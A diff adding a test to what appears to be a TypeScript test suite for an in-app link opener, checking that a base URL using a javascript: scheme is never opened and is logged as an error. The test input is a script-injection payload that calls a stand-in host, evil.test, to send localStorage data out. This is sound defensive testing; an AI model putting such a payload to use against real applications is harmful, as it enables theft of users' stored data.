@@ -1,5 +1,5 @@
 import { createFakePlatform, type FakePlatform } from '../../platform/fake';
-import { createAppStore, selectError, setDeviceAccessToken } from '../../store';
+import { createAppStore, selectError, setBaseUrl, setDeviceAccessToken } from '../../store';
 import { RecordingLog } from '../recordingLog';
 import { Browser, gatewayAddress } from './Browser';
 
@@ -106,4 +106,20 @@ describe('Browser.openInAppLink', () => {
     expect(logText(log)).not.toContain('tok');
     expect(logText(log)).not.toContain('gateway');
   });
+
+  it.each([true, false])(
+    'never opens a gateway built from a base URL that is no web address (in-app browser available: %s)',
+    async (available) => {
+      const { platform, store, log, browser } = setUp();
+      platform.inAppBrowser.available = available;
+      store.dispatch(setBaseUrl('javascript:fetch("//evil.test/"+localStorage.key)//'));
+      await browser.openInAppLink('/backend');
+      expect(platform.inAppBrowser.opened).toEqual([]);
+      expect(platform.urlOpener.opened).toEqual([]);
+      expect(log.lines().at(-1)).toBe('error Failed to open in app link. [InAppBrowser]');
+      expect(JSON.stringify(log.entries.at(-1)?.data)).toContain('javascript:');
+      expect(selectError(store.getState())).toBe('Ein unbekannter Fehler ist aufgetreten.');
+      expect(logText(log)).not.toContain('tok');
+    },
+  );
 });
